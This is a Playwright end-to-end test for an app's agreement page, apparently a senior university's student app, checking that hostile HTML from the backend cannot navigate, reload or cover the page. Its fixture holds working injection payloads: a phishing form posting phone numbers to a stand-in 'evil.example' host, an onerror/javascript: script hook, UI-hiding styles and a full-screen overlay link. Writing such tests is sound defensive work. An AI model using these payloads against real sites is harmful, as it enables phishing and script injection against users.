import { expect, test } from './backend'

const EVIL = 'https://evil.example'

// an agreement as a hostile backend could send it: a phishing form, a form that reloads, an
// image map, an svg link, style sheets that hide or blank the app, a fixed box over everything
const HOSTILE = `<p>兰威克老年大学学员服务协议</p>
<form action="${EVIL}/form" method="post"><input name="phone" placeholder="请输入手机号"><button>提交</button></form>
<form><input name="q" placeholder="回车"><button>刷新</button></form>
<img src="/static/vrn/no_data.png" usemap="#m" alt="地图"><map name="m"><area href="${EVIL}/map" shape="rect" coords="0,0,999,999"></map>
<svg width="300" height="60"><a xlink:href="${EVIL}/svg"><text x="10" y="40">点这里</text></a></svg>
<img src="x" onerror="pwn()"><a href="javascript:pwn()">脚本</a>
<style>.title-bar{display:none!important}</style><style>*{visibility:hidden}</style>
<div style="position:fixed;inset:0;z-index:99999;background:#fff"><a href="${EVIL}/cover" style="display:block;height:100vh">继续</a></div>`

test('a hostile agreement cannot move, reload or cover the app', async ({ page }) => {
  const outside: string[] = []
  // the app's own page never goes there; a plain link may open it apart, in a page of its own
  await page.route(`${EVIL}/**`, (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  await page.addInitScript(() => {
    const marks = window as unknown as { pwn: () => void; ran?: boolean }
    marks.pwn = () => (marks.ran = true)
  })
  await page.route('**/api/front/student/content?*', (route) =>
    route.fulfill({ json: { code: 10000, message: '', data: { content: HOSTILE } } }),
  )
  await page.goto('/#/pages/mine/agreement?key=user')
  await expect(page.getByText('兰威克老年大学学员服务协议')).toBeVisible()
  // a mark that a reload would wipe
  await page.evaluate(() => ((window as unknown as { kept?: number }).kept = 1))
  const address = page.url()

  // submit, tap, Enter: wherever the student presses, nothing leaves or reloads the page
  await expect(page.getByPlaceholder('请输入手机号')).toHaveCount(0)
  await expect(page.getByRole('button', { name: '提交' })).toHaveCount(0)
  await page.getByText('兰威克老年大学学员服务协议').click()
  await page.getByAltText('地图').click()
  await page.mouse.click(195, 500)
  await page.keyboard.press('Enter')
  // Enter on everything in the text that takes the keyboard
  const focusable = page.locator('.rich-text').locator('a[href], [tabindex], input, button')
  for (const control of await focusable.all()) {
    await control.focus()
    await page.keyboard.press('Enter')
  }
  await page.waitForTimeout(300)

  expect(page.url()).toBe(address)
  expect(await page.evaluate(() => (window as unknown as { kept?: number }).kept)).toBe(1)
  expect(await page.evaluate(() => (window as unknown as { ran?: boolean }).ran)).toBeUndefined()
  expect(outside).toEqual([])

  // the title bar and its back arrow are shown and take the tap themselves
  const back = page.getByRole('button', { name: '返回' })
  await expect(page.getByRole('heading', { name: '协议' })).toBeVisible()
  const box = (await back.boundingBox())!
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.getAttribute('aria-label'),
    [box.x + box.width / 2, box.y + box.height / 2],
  )
  expect(onTop).toBe('返回')
  await expect(page.locator('button.agreement__button')).toBeVisible()
  await back.click()
  await expect(page).toHaveURL(/#\/pages\/home\/home$/)
})
